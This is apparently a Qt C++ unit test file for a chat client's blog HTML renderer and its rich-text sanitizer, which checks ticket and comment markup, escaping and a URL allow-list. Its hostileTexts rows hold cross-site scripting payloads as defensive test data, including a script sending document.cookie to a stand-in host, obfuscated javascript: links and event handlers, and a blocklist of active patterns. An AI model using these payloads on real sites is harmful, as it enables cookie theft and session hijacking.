/*
 * Compares the strings KBlogHtml produces with fixed expectations, so no page is rendered and no
 * network is used. The helpers in the unnamed namespace build a context, a ticket and a comment
 * from constants, and the expected markup repeats those constants, so changing one means changing
 * literals in several tests. A slot with a _data partner runs once per row. The id of the ticket
 * to show goes in by pointer and is read back afterwards, because body() may reset it to -1. The
 * slots share no changing state and can run in any order.
 */
#include "blog/kbloghtml.h"
#include "blog/kuserblog.h"

#include <QRegularExpression>
#include <QtTest>

namespace {

const QString kToken = QStringLiteral("t0k3n");

// The defaults describe a connected contact of version 3, so a test that only cares whose blog it
// is passes one argument.
KBlogHtml::TContext context(bool mine, bool connected = true, bool version3 = true)
{
    KBlogHtml::TContext c;
    c.mine = mine;
    c.connected = connected;
    c.version3 = version3;
    c.token = kToken;
    // The same URL is expected in the document's link element and is the one file address that the
    // loads() rows allow.
    c.styleSheet = QUrl::fromLocalFile(QStringLiteral("/opt/tl/blog/blog.css"));
    c.avatarServer = QUrl(QStringLiteral("http://127.0.0.1:8080"));
    c.version = QStringLiteral("3.01.006");
    // Ids 12, 13 and 14 are known groups; another id gives a null string, which is how the
    // visibility rows get unknown groups from 98 and 99. The title of 14 holds markup characters
    // so that a missing escape shows.
    c.groupTitle = [](qint32 id) {
        switch (id) {
        case 12: return QStringLiteral("Family");
        case 13: return QStringLiteral("Band");
        case 14: return QStringLiteral("Work <&>");
        default: return QString();
        }
    };
    // User 2 is the one author with a current title. Comments by others have to fall back to the
    // name stored in them.
    c.userTitle = [](qint32 id) { return id == 2 ? QStringLiteral("Bobby") : QString(); };
    return c;
}

TBlogComment comment(qint32 id, qint32 author, const QString &name, const QString &text, bool deleted = false)
{
    TBlogComment c;
    c.id = id;
    // Ticket 7 is the one the tests attach their comments to.
    c.ticketId = 7;
    c.authorId = author;
    c.authorName = name;
    c.text = text;
    c.deleted = deleted;
    c.creationDate = QDateTime(QDate(2026, 3, 1), QTime(9, 0));
    return c;
}

TBlogTicket ticket(qint32 id, const QString &title, const QString &text = QStringLiteral("<p>Body</p>"))
{
    TBlogTicket t;
    t.id = id;
    t.title = title;
    t.text = text;
    t.forall = true;
    t.creationDate = QDateTime(QDate(2026, 3, 1), QTime(8, 0));
    return t;
}

// The text a document shows between its tags, entities decoded.
QString shownText(const QString &html)
{
    // Without a body tag indexOf() gives -1, and mid(-1) returns the whole string, so a bare
    // fragment works here as well as a full document.
    QString body = html.mid(html.indexOf(QLatin1String("<body>")));
    // Tags go before entities are decoded. The other way round, an escaped "&lt;b&gt;" would
    // become a tag and vanish from the shown text.
    body.remove(QRegularExpression(QStringLiteral("<[^>]*>")));
    // "&amp;" is decoded last, so that "&amp;lt;" ends as the visible text "&lt;" and is not
    // decoded twice into "<". simplified() then folds line breaks between blocks into single
    // spaces, which the expected texts rely on.
    return body.replace(QLatin1String("&lt;"), QLatin1String("<"))
        .replace(QLatin1String("&gt;"), QLatin1String(">"))
        .replace(QLatin1String("&quot;"), QLatin1String("\""))
        .replace(QLatin1String("&amp;"), QLatin1String("&"))
        .simplified();
}

} // namespace

// The blog view's document, built without a web engine: what each kind of blog shows, the
// texts it is made of, and what a contact's hostile text keeps.
class tst_KBlogHtml : public QObject
{
    Q_OBJECT
private slots:
    void bodies_data();
    void bodies();
    void documentFrame();
    void ticketAloneWithComments();
    void emptyTitle();
    void visibility_data();
    void visibility();
    void hostileTexts_data();
    void hostileTexts();
    void editorsTextKept();
    void namesEscaped();
    void loads_data();
    void loads();
};

void tst_KBlogHtml::bodies_data()
{
    QTest::addColumn<bool>("mine");
    QTest::addColumn<bool>("connected");
    QTest::addColumn<bool>("version3");
    QTest::addColumn<bool>("withTickets");
    QTest::addColumn<QString>("shown");
    QTest::addColumn<QString>("html");

    // The connected and version3 flags are both false here, yet the blog being mine decides first,
    // so neither message about a contact appears.
    QTest::newRow("my empty blog") << true << false << false << false
                                   << "You have no tickets in your blog, click here to create a new ticket."
                                   << "<center><b><a href=\"http://internal/addticket?k=t0k3n\">";
    QTest::newRow("a contact's empty blog") << false << true << true << false << "This user has created no tickets."
                                            << "<center><b>This user has created no tickets.</b></center>\n";
    QTest::newRow("not connected, tickets loaded")
        << false << false << true << true << "This user is not connected. So you can not view its blog."
        << "<center>";
    QTest::newRow("connected below 3.0")
        << false << true << false << true
        << "This user doesn't have the blog functionality on his ${PRODUCTNAME} software version."
        << "<center>";
    // "Trip 1 comment" is the heading followed by the comment count, joined by the single space
    // simplified() leaves. "post-7" is the id the list gives to the heading.
    QTest::newRow("my tickets, whatever the flags") << true << false << false << true << "Trip 1 comment"
                                                    << "post-7";
}

void tst_KBlogHtml::bodies()
{
    QFETCH(bool, mine);
    QFETCH(bool, connected);
    QFETCH(bool, version3);
    QFETCH(bool, withTickets);
    QFETCH(QString, shown);
    QFETCH(QString, html);
    QList<TBlogTicket> tickets;
    if (withTickets) {
        tickets << ticket(7, QStringLiteral("Trip"));
        // The one comment is what makes the count in the last row read "1 comment".
        tickets.first().comments << comment(8, 2, QStringLiteral("bob"), QStringLiteral("Nice"));
    }
    // -1 asks for the list and not for a single ticket.
    qint32 shownTicket = -1;
    const QString body = KBlogHtml::body(tickets, &shownTicket, context(mine, connected, version3));
    // Only the start is compared, because a ticket goes on after its title and count. The failure
    // message prints the text actually shown.
    QVERIFY2(shownText(body).startsWith(shown), qPrintable(shownText(body)));
    QVERIFY2(body.contains(html), qPrintable(body));
    // In both rows that reach this check the tickets are loaded but must not be shown, so the
    // message has to replace them, not stand above them.
    if (!mine && withTickets)
        QVERIFY(!body.contains(QLatin1String("Trip")));
}

void tst_KBlogHtml::documentFrame()
{
    qint32 shown = -1;
    // An empty blog is enough here, since the frame around the body is what is compared.
    const QString html = KBlogHtml::document({}, &shown, context(false));
    QVERIFY(html.startsWith(QLatin1String("<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Transitional//EN\" "
                                          "\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-transitional.dtd\">\n"
                                          "<html xmlns=\"http://www.w3.org/1999/xhtml\">\n<head>\n")));
    // The style sheet link is the last thing in the head, directly before the body opens. Anything
    // between the start checked above and this link is left open.
    QVERIFY(html.contains(
        QLatin1String("<link href=\"file:///opt/tl/blog/blog.css\" rel=\"stylesheet\" type=\"text/css\" />\n</head>\n"
                      "<body>\n")));
    QVERIFY(html.endsWith(QLatin1String("</body></html>\n")));
}

void tst_KBlogHtml::ticketAloneWithComments()
{
    // Ticket 7 is second in the list, so a lookup that merely took the first ticket would show
    // "Other" and fail.
    QList<TBlogTicket> tickets{ticket(9, QStringLiteral("Other")), ticket(7, QStringLiteral("Holiday"))};
    // The second comment is marked deleted. It must neither be drawn nor counted, which is why one
    // list item and "1 comment" are expected below.
    tickets[1].comments << comment(8, 2, QStringLiteral("bob"), QStringLiteral("<p>Lovely</p>"))
                        << comment(10, 3, QStringLiteral("carol"), QString(), true);

    qint32 shown = 7;
    QString body = KBlogHtml::body(tickets, &shown, context(true));
    // The ticket was found, so the id comes back unchanged.
    QCOMPARE(shown, 7);
    // Shown alone, the heading is plain text. The list form further down wraps the same title in a
    // link.
    QVERIFY(body.contains(QLatin1String("<h2>Holiday</h2>\n<div class=\"postcomments\">1 comment</div> \n")));
    QVERIFY(!body.contains(QLatin1String("Other")));
    QCOMPARE(body.count(QLatin1String("<li class=\"box\">")), 1);
    QVERIFY(
        body.contains(QLatin1String("<h3 id=\"comments\">1 comment to Holiday</h3>\n<ol class=\"commentlist\">\n")));
    // The address joins the context's server and version with the comment's author id, 2. Its
    // ampersands are written as entities because it stands in an attribute.
    QVERIFY(body.contains(QLatin1String(
        "<span class=\"avatar\"><img src=\"http://127.0.0.1:8080/commands/cmd_getavatar.php?ver=3.01.006&amp;"
        "accept=IMAGE&amp;id=2\" alt=\"c\" width=\"48\" height=\"48\"></span>\n")));
    // On my blog each comment can go, through a link of this rendering.
    QVERIFY(
        body.contains(QLatin1String("<span class=\"comment-delete\"><a href=\"http://internal/deletecomment?id=8&amp;"
                                    "k=t0k3n\">Delete comment</a></span>\n")));
    // The author by his current title.
    QVERIFY(body.contains(QLatin1String("<span class=\"comment-author\">Bobby</span>\n")));

    // A contact's blog: no delete link; an author the network does not know by the stored name.
    tickets[1].comments << comment(11, 5, QStringLiteral("gone-user"), QStringLiteral("Hi"));
    // shown still holds 7, so the single form is built again. Comments 8 and 11 are live and 10 is
    // deleted, hence "2 comments".
    body = KBlogHtml::body(tickets, &shown, context(false));
    QVERIFY(!body.contains(QLatin1String("deletecomment")));
    QVERIFY(body.contains(QLatin1String("<span class=\"comment-author\">gone-user</span>\n")));
    QVERIFY(body.contains(QLatin1String("2 comments")));

    // In the list: no comments, headings link to the ticket and carry its id.
    shown = -1;
    body = KBlogHtml::body(tickets, &shown, context(false));
    QVERIFY(body.contains(QLatin1String("<h2 id=\"post-7\"><a href=\"http://internal/showticket?id=7&amp;k=t0k3n\">"
                                        "Holiday</a></h2>\n<div class=\"postcomments\"><a href=\"http://internal/"
                                        "showticket?id=7&amp;k=t0k3n\">2 comments</a></div>")));
    // The list keeps the order in which the tickets were passed in; ticket 9 comes first because
    // it is first in the list, whatever its id.
    QVERIFY(body.indexOf(QLatin1String("Other")) < body.indexOf(QLatin1String("Holiday")));
    QVERIFY(!body.contains(QLatin1String("commentlist")));

    // A deleted or missing ticket falls back to the list.
    tickets[1].deleted = true;
    shown = 7;
    body = KBlogHtml::body(tickets, &shown, context(false));
    // The reset to -1 tells the caller that the list is on view and not the ticket it asked for.
    QCOMPARE(shown, -1);
    QVERIFY(!body.contains(QLatin1String("Holiday")) && body.contains(QLatin1String("Other")));
    shown = 99;
    // The returned markup is not needed here, just the id written back through the pointer.
    KBlogHtml::body(tickets, &shown, context(false));
    QCOMPARE(shown, -1);
}

void tst_KBlogHtml::emptyTitle()
{
    QList<TBlogTicket> tickets{ticket(7, QString())};
    tickets[0].comments << comment(8, 2, QStringLiteral("bob"), QStringLiteral("x"));
    qint32 shown = 7;
    const QString body = KBlogHtml::body(tickets, &shown, context(false));
    // The heading puts a phrase in place of an empty title, while the heading above the comments,
    // checked next, simply leaves the title out.
    QVERIFY(body.contains(QLatin1String("<h2>No title for this ticket</h2>")));
    QVERIFY(body.contains(QLatin1String("<h3 id=\"comments\">1 comment to </h3>")));
    // A default ticket has no comments, and zero has a wording of its own instead of "0 comments".
    QCOMPARE(KBlogHtml::commentCount(TBlogTicket()), QStringLiteral("No comments"));
}

void tst_KBlogHtml::visibility_data()
{
    QTest::addColumn<bool>("forall");
    QTest::addColumn<QList<qint32>>("groups");
    QTest::addColumn<QString>("text");
    // A group is listed as well, to show that forall wins over it.
    QTest::newRow("for all") << true << QList<qint32>{12} << "posted for all";
    // The unknown group 99 is not counted, which leaves one group, and a single group is given by
    // its title.
    QTest::newRow("one known group") << false << QList<qint32>{99, 12} << "posted for 'Family'";
    // With three known groups their number is shown instead of their titles.
    QTest::newRow("three groups") << false << QList<qint32>{12, 13, 14} << "posted for 3 groups";
    // When no listed group is known the result is the same as for an empty list.
    QTest::newRow("none known") << false << QList<qint32>{98, 99} << "posted for none";
    QTest::newRow("no group") << false << QList<qint32>{} << "posted for none";
    QTest::newRow("title escaped") << false << QList<qint32>{14} << "posted for 'Work &lt;&amp;&gt;'";
}

void tst_KBlogHtml::visibility()
{
    QFETCH(bool, forall);
    QFETCH(QList<qint32>, groups);
    QFETCH(QString, text);
    // The phrase is put in place of %1 in the given text. The context supplies the group titles.
    QCOMPARE(KBlogHtml::visibilityText(QStringLiteral("posted for %1"), groups, forall, context(true)), text);

    // On my blog the metadata line ends with it; on a contact's only the date shows.
    TBlogTicket t = ticket(7, QStringLiteral("T"));
    t.forall = forall;
    t.groups = groups;
    // The capture stops at the first "<", so an unescaped "Work <&>" would cut the line short and
    // fail the comparison below.
    const QRegularExpression meta(QStringLiteral("<p class=\"postmetadata\">([^<]*)</p>"));
    const QString mine = meta.match(KBlogHtml::ticketHtml(t, false, context(true))).captured(1);
    QVERIFY2(mine.endsWith(QLatin1String(", ") + text), qPrintable(mine));
    const QString theirs = meta.match(KBlogHtml::ticketHtml(t, false, context(false))).captured(1);
    // A failed match captures an empty string, and that would pass the negative check that
    // follows, so the line is first shown to exist.
    QVERIFY(!theirs.isEmpty());
    QVERIFY(!theirs.contains(QLatin1String("posted for")));
}

void tst_KBlogHtml::hostileTexts_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("kept");
    // A script disappears together with its content. Compare the form row, where the tags go and
    // the inner text stays.
    QTest::newRow("script") << "<p>a<script>document.location='http://x/'+document.cookie</script>b</p>"
                            << "<p>ab</p>";
    // With no end tag the script runs to the end of the text, so all after it is dropped.
    QTest::newRow("script, any case, unclosed") << "x<ScRiPt src=//evil>alert(1)"
                                                << "x";
    // The whole image goes, not just the handler, because its source is no smiley.
    QTest::newRow("event attribute") << "<img src=x onerror=alert(1)>ok"
                                     << "ok";
    QTest::newRow("event on a kept element") << "<b onmouseover=\"alert(1)\">hi</b>"
                                             << "<b>hi</b>";
    QTest::newRow("javascript address") << "<a href=\"javascript:alert(1)\">click</a>"
                                        << "<a>click</a>";
    // The address is judged after entities are decoded and blanks taken out: "&#x09;" is a tab,
    // "&#115;" an s and "&colon;" a colon, which together give "javascript:".
    QTest::newRow("hidden javascript address") << "<a href=\" jav&#x09;a&#115;cript&colon;alert(1)\">c</a>"
                                               << "<a>c</a>";
    // Declarations are judged one by one. The background goes, the colour stays and is written
    // back with a closing semicolon.
    QTest::newRow("url() in a style") << "<span style=\"background:url(http://x/t.png); color:#ff0000\">r</span>"
                                      << "<span style=\"color:#ff0000;\">r</span>";
    // No declaration survives, so the style attribute itself is left out.
    QTest::newRow("expression in a style") << "<span style=\"color:expression(alert(1))\">r</span>"
                                           << "<span>r</span>";
    QTest::newRow("iframe") << "<iframe src=\"http://x/\">inside</iframe>after"
                            << "after";
    QTest::newRow("object and embed") << "<object data=x><embed src=y></object>z"
                                      << "z";
    QTest::newRow("form") << "<form action=http://x/><input name=a><button>go</button></form>"
                          << "go";
    QTest::newRow("style sheet") << "<style>body{display:none}</style><link rel=stylesheet href=x>t"
                                 << "t";
    // The host "internal" carries the page's own commands, so a text may not link to it. The
    // element stays and loses its address.
    QTest::newRow("command link") << "<a href=\"http://internal/deleteticket?id=1\">tidy up</a>"
                                  << "<a>tidy up</a>";
    // Scheme and host are compared without regard to case, and the link is refused even though it
    // carries the token of this rendering.
    QTest::newRow("command link, other case") << "<a href=\"HTTP://INTERNAL/deletecomment?id=1&k=t0k3n\">x</a>"
                                              << "<a>x</a>";
    // End tags that match nothing opened in the text are dropped, and the bold left open is closed
    // at the end. Otherwise a text could break out of the block it is placed in.
    QTest::newRow("closing the page's blocks") << "</div></div></div></li></ol><b>bold"
                                               << "<b>bold</b>";
    // A tag that never reaches its ">" is dropped with everything behind it.
    QTest::newRow("unfinished tag") << "safe<b title=\"x"
                                    << "safe";
    QTest::newRow("comment and doctype") << "<!-- <script>x</script> --><!DOCTYPE x>t"
                                         << "t";
    // "<scr<script>" is read as one unknown tag up to the first ">" and dropped. That leaves x,
    // then "ipt>" as plain text with its bracket escaped, so removing the tags does not assemble a
    // new script element.
    QTest::newRow("nested trick") << "<scr<script>x</script>ipt>alert(1)</script>"
                                  << "xipt&gt;alert(1)";
    QTest::newRow("meta refresh") << "<meta http-equiv=refresh content=\"0;url=http://x/\">m"
                                  << "m";
    // The second address begins with the smileys folder but climbs out of it through "..", so a
    // check of the prefix alone is not enough.
    QTest::newRow("image outside the smileys") << "<img src=\"file:///etc/passwd\"><img src=\":/smileys/../x\">i"
                                               << "i";
    // A lone ampersand and a "<" that starts no tag are escaped, while entities already written
    // are kept and not escaped a second time.
    QTest::newRow("bare ampersand and angle") << "Tom & Jerry < 3 &amp; &copy;"
                                              << "Tom &amp; Jerry &lt; 3 &amp; &copy;";
}

void tst_KBlogHtml::hostileTexts()
{
    QFETCH(QString, text);
    QFETCH(QString, kept);
    QCOMPARE(KBlogHtml::safeRichText(text), kept);

    // In a contact's ticket and comment, shown alone: nothing of it is active.
    TBlogTicket t = ticket(7, QStringLiteral("T"), text);
    t.comments << comment(8, 2, QStringLiteral("bob"), text);
    qint32 shown = 7;
    // Lower case lets one spelling of each pattern catch all mixtures of case. The blog is a
    // contact's because my own would contain delete links of the page itself and trip
    // "internal/delete".
    const QString html = KBlogHtml::document({t}, &shown, context(false)).toLower();
    for (const char *active :
         {"<script", "onerror", "onmouseover", "javascript", "url(", "<iframe", "<object", "<embed", "<form", "<style",
          "<meta http-equiv=refresh", "internal/delete", "expression("})
        QVERIFY2(!html.contains(QLatin1String(active)), active);
    // Every block the page opens is closed by the page, none by the text.
    QCOMPARE(html.count(QLatin1String("<div")), html.count(QLatin1String("</div>")));
}

void tst_KBlogHtml::editorsTextKept()
{
    // What the editors write comes through as it was.
    const QString text = QStringLiteral(
        "<p style=\"font-weight:400; font-style:normal;\">Tom &amp; <span style=\"font-weight:700; "
        "color:#ff0000;\">Jerry</span><br /><a href=\"https://example.org/a?b=1&amp;c=2\" title=\"x\">link</a> "
        "<b>b</b><i>i</i><u>u</u> <img src=\":/smileys/smile.png\" width=\"16\" height=\"16\" /></p>\n<p>two</p>");
    // One thing does change: the smiley's resource path becomes a qrc address, the form that
    // loads() expects mayLoad() to allow.
    QCOMPARE(KBlogHtml::safeRichText(text),
             QStringLiteral("<p style=\"font-weight:400; font-style:normal;\">Tom &amp; <span style=\"font-weight:700; "
                            "color:#ff0000;\">Jerry</span><br /><a href=\"https://example.org/a?b=1&amp;c=2\" "
                            "title=\"x\">link</a> <b>b</b><i>i</i><u>u</u> <img src=\"qrc:/smileys/smile.png\" "
                            "width=\"16\" height=\"16\" /></p>\n<p>two</p>"));
    QCOMPARE(KBlogHtml::safeRichText(QStringLiteral("<a href=\"mailto:a@example.org\">m</a>")),
             QStringLiteral("<a href=\"mailto:a@example.org\">m</a>"));
}

void tst_KBlogHtml::namesEscaped()
{
    TBlogTicket t = ticket(7, QStringLiteral("<img src=x onerror=alert(1)>"));
    // Author 9 has no current title in the context, so the stored name, here markup, is what gets
    // shown.
    t.comments << comment(8, 9, QStringLiteral("<script>alert(1)</script>"), QStringLiteral("c"));
    qint32 shown = 7;
    const QString html = KBlogHtml::document({t}, &shown, context(false));
    QVERIFY(!html.contains(QLatin1String("<img src=x")));
    QVERIFY(!html.contains(QLatin1String("<script>")));
    // The checks above would also pass if the title were lost, so the escaped form is looked for
    // as well, in both places that show it.
    QVERIFY(html.contains(QLatin1String("<h2>&lt;img src=x onerror=alert(1)&gt;</h2>")));
    QVERIFY(html.contains(QLatin1String("<h3 id=\"comments\">1 comment to &lt;img src=x onerror=alert(1)&gt;</h3>")));
    QVERIFY(
        html.contains(QLatin1String("<span class=\"comment-author\">&lt;script&gt;alert(1)&lt;/script&gt;</span>")));
}

void tst_KBlogHtml::loads_data()
{
    QTest::addColumn<QString>("url");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("style sheet") << "file:///opt/tl/blog/blog.css" << true;
    QTest::newRow("another file") << "file:///etc/passwd" << false;
    QTest::newRow("a file beside the sheet") << "file:///opt/tl/blog/other.css" << false;
    // The ver value differs from the version in the context and the picture is still allowed. The
    // rows below each change the path, the port or the host and are refused.
    QTest::newRow("an author's picture") << "http://127.0.0.1:8080/commands/cmd_getavatar.php?ver=1&accept=IMAGE&id=2"
                                         << true;
    QTest::newRow("another path of that host") << "http://127.0.0.1:8080/commands/cmd_deleteobjects.php" << false;
    QTest::newRow("another port") << "http://127.0.0.1:8081/commands/cmd_getavatar.php?id=2" << false;
    QTest::newRow("another host") << "http://evil.example/commands/cmd_getavatar.php?id=2" << false;
    QTest::newRow("a smiley") << "qrc:/smileys/smile.png" << true;
    // Built-in resources are not allowed as a whole, just the smileys among them.
    QTest::newRow("another built-in picture") << "qrc:/actions/delete.png" << false;
}

void tst_KBlogHtml::loads()
{
    QFETCH(QString, url);
    QFETCH(bool, allowed);
    QCOMPARE(KBlogHtml::mayLoad(QUrl(url), context(false)), allowed);
}

// Strings and URLs are all these tests handle, so a core application without a GUI is enough.
QTEST_GUILESS_MAIN(tst_KBlogHtml)
#include "tst_kbloghtml.moc"
